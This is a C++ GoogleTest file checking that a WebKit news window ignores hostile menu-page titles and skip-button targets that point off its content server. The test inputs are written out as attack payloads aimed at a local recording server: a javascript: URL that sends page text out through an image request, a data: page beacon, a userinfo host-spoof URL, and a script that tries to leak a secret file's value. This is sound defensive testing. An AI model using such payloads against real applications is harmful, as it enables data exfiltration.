// The news window with its real views: a menu page that sets its title to a
// local file, a script, a data page, another host or another scheme makes the
// main view show nothing, before and after a language is chosen, and neither
// does the skip button; nothing reaches the server the title names.
#include <gtest/gtest.h>
#include <webkit2/webkit2.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <memory>
#include <string>
#include <vector>

#include "app/accessors.h"
#include "app/app.h"
#include "platform/core/application.h"
#include "platform/core/glib_ptr.h"
#include "platform/net/soup_engine.h"
#include "platform/web/webkit_engine.h"
#include "tests/gui/gui_support.h"
#include "tests/support/main_loop.h"
#include "tests/support/page_server.h"
#include "tests/support/trace_capture.h"
#include "window/gen.h"
#include "window/item_names.h"

namespace {

namespace fs = std::filesystem;
using morvane::gen;

// A JavaScript string literal of any text.
std::string jsString(const std::string& s) {
  std::string out = "'";
  for (unsigned char c : s) {
    char buf[8];
    if (c == '\'' || c == '\\' || c < 0x20) {
      g_snprintf(buf, sizeof buf, "\\x%02x", c);
      out += buf;
    } else {
      out += static_cast<char>(c);
    }
  }
  return out + "'";
}

class HostileMenuTitles : public ::testing::Test {
 protected:
  std::string tmp;
  std::unique_ptr<platform::SoupHttpEngine> http;
  std::unique_ptr<morvane::App> app;
  std::unique_ptr<test_support::PageServer> server;  // records every request
  test_support::TraceCapture trace;
  gui::TempDir pages;

  void SetUp() override {
    platform::glib::GPtr<gchar> dir(g_dir_make_tmp("morvane-hostile-XXXXXX", nullptr));
    ASSERT_NE(dir.get(), nullptr);
    tmp = dir.get();
    g_setenv("TMPDIR", tmp.c_str(), TRUE);
    gui::gtk();
    http = std::make_unique<platform::SoupHttpEngine>();
    platform::setHttpEngine(http.get());
    server = std::make_unique<test_support::PageServer>();
    // Every answer is a page that reports itself.
    server->fallback =
        test_support::PageServer::Page("<html><head><title>reached</title></head><body>reached</body></html>");

    // Start-up as the program does it, then the intro page and both watchers.
    app = std::make_unique<morvane::App>();
    gen& w = morvane::implicit::gen();
    app->Open();
    ASSERT_TRUE(test_support::runUntil([&] { return w.timer("T2").armed() && !mainUri().empty(); }));
    // The menu page, standing for the server's.
    const std::string menu = pages.write("menu.html", "<html><head><title>menu</title></head><body></body></html>");
    w.w2->MainFrame()->LoadRequestURL(platform::NewURLFromString(menu));
    ASSERT_TRUE(test_support::runUntil([&] { return w.label("url").Text() == "menu"; }));
    ASSERT_TRUE(test_support::runUntil([&] { return !loading(*w.w1); }));
  }

  void TearDown() override {
    morvane::implicit::resetGen();
    app.reset();
    platform::setHttpEngine(nullptr);
    server.reset();
    std::error_code ec;
    fs::remove_all(tmp, ec);
  }

  gen& w() { return morvane::implicit::gen(); }
  static platform::WebKitView& kit(platform::WebView& v) { return static_cast<platform::WebKitView&>(v); }
  static bool loading(platform::WebView& v) { return webkit_web_view_is_loading(WEBKIT_WEB_VIEW(kit(v).widget())); }
  std::string mainUri() { return kit(*w().w1).uri(); }

  // The menu page sets its title; T2 reads it on its next tick.
  void menuTitle(const std::string& title) {
    const std::string script = "document.title = " + jsString(title) + ";";
    webkit_web_view_evaluate_javascript(WEBKIT_WEB_VIEW(kit(*w().w2).widget()), script.c_str(), -1, nullptr, nullptr,
                                        nullptr, nullptr, nullptr);
    ASSERT_TRUE(test_support::runUntil([&] { return w().label("url").Text() == title; })) << title;
  }
  // A navigation of either view to an address that begins with this text.
  bool navigationTo(const std::string& prefix) const { return trace.count("url = " + prefix) > 0; }

  struct Attack {
    const char* what;
    std::string title;
  };
  // Titles that would make the main view reach the recording server, or
  // change what it shows, if they were loaded.
  std::vector<Attack> attacks() {
    const std::string leak = pages.write("leak.html", "<html><head><title>leak</title></head><body><img src='http://" +
                                                          server->hostPort() + "/from-a-file'></body></html>");
    const std::string path = "/vostrim1/actu/data_morvane/";
    const std::string base = morvane::contentBase();
    const std::string host = base.substr(7, base.find('/', 7) - 7);
    return {
        {"a local file", leak},
        {"a script", "javascript:void(new Image().src='http://" + server->hostPort() +
                         "/x?'+encodeURIComponent(document.body.innerText))"},
        {"a data page", "data:text/html,%3Cimg%20src%3D%22http://" + server->hostPort() + "/from-data%22%3E"},
        {"another host", "web://" + server->hostPort() + path + "evil/load.html"},
        {"another host by http", "http://" + server->hostPort() + path + "evil/load.html"},
        {"another host behind the content host's name",
         "web://" + host + "@" + server->hostPort() + path + "evil/load.html"},
        {"another scheme", "about:blank"},
    };
  }
};

TEST_F(HostileMenuTitles, T2ShowsNothingThatAMenuTitleNamesOffTheContentServer) {
  const std::vector<Attack> all = attacks();
  for (const char* language : {"lang", "eng", "fr"}) {
    for (const Attack& a : all) {
      SCOPED_TRACE(std::string(language) + ": " + a.what);
      w().label("lang").setText(language);
      const std::string before = mainUri();
      server->requests.clear();
      menuTitle("menu");
      menuTitle(a.title);
      test_support::runFor(700);
      EXPECT_EQ(mainUri(), before);
      EXPECT_EQ(server->requests, std::vector<std::string>{});
    }
  }
  // A title of the content server still makes the main view load the item's
  // info page (whether the content server answers or not).
  w().label("lang").setText("eng");
  const std::string item = "web" + morvane::contentBase().substr(4) + "ok/";
  menuTitle(item + "load.html");
  EXPECT_TRUE(test_support::runUntil([&] { return navigationTo(item + "info_eng.html"); }));
}

TEST_F(HostileMenuTitles, TheSkipButtonShowsOnlyAValidItemsPageOfTheContentServer) {
  w().label("lang").setText("eng");
  const std::string valid = morvane::listAddressPrefix() + "evil.txt";
  struct Case {
    std::string what, www, url;
  };
  std::vector<Case> cases;
  for (const Attack& a : attacks()) cases.push_back({a.what, valid, a.title});
  const std::string elsewhere = "http://" + server->hostPort() + "/vostrim1/actu/data_morvane/";
  cases.push_back({"an item outside the list folder", elsewhere + "preload_morvane/evil.txt", elsewhere + "evil/"});
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    w().label("www").setText(c.www);
    w().label("url").setText(c.url);
    const std::string before = mainUri();
    server->requests.clear();
    w().canvas("skip2").raiseMouseDown(1, 1);
    test_support::runFor(700);
    EXPECT_EQ(mainUri(), before);
    EXPECT_EQ(server->requests, std::vector<std::string>{});
  }
  // A valid item's page on the content server is still shown.
  const std::string page = "web" + morvane::contentBase().substr(4) + "ok/";
  w().label("www").setText(morvane::listAddressPrefix() + "ok.txt");
  w().label("url").setText(page + "load.html");
  w().canvas("skip2").raiseMouseDown(1, 1);
  EXPECT_TRUE(test_support::runUntil([&] { return navigationTo(page); }));
}

// An item's local copy comes from the network too: shown from the data
// folder, it reaches no local file outside it, neither to show it nor to read
// it as a script and tell the server.
TEST_F(HostileMenuTitles, AnItemsLocalCopyReachesNoFileOutsideTheDataFolder) {
  const std::string secret = pages.write("secret.js", "var SECRET = 'key';");
  const std::string folder = pages.uri("");
  const morvane::ItemNames item = morvane::itemNames(morvane::listAddressPrefix() + "evil.txt");
  ASSERT_TRUE(item.valid);
  morvane::documentFolder(item)->CreateAsFolder();
  const std::string copy = morvane::localIndexFile(item)->path();
  std::ofstream(copy) << "<html><head><title>item</title><script src='" << secret
                      << "'></script><script>new Image().src = 'http://" << server->hostPort()
                      << "/leak/' + (self.SECRET || 'none');"
                         "setTimeout(function () { location.href = '"
                      << folder << "'; }, 300);</script></head><body>item</body></html>";
  std::ofstream(morvane::completionMarker(item)->path()) << "";

  gui::CommitLog shown(*w().w1);
  server->requests.clear();
  w().label("www").setText(morvane::listAddressPrefix() + "evil.txt");
  w().label("url").setText("web" + morvane::contentBase().substr(4) + "evil/load.html");
  w().canvas("skip2").raiseMouseDown(1, 1);
  ASSERT_TRUE(test_support::runUntil([&] { return !server->requests.empty(); }));
  test_support::runFor(1000);
  EXPECT_EQ(server->requests, std::vector<std::string>{"/leak/none"});
  EXPECT_EQ(shown.pages, std::vector<std::string>{"file://" + copy});
}

}  // namespace
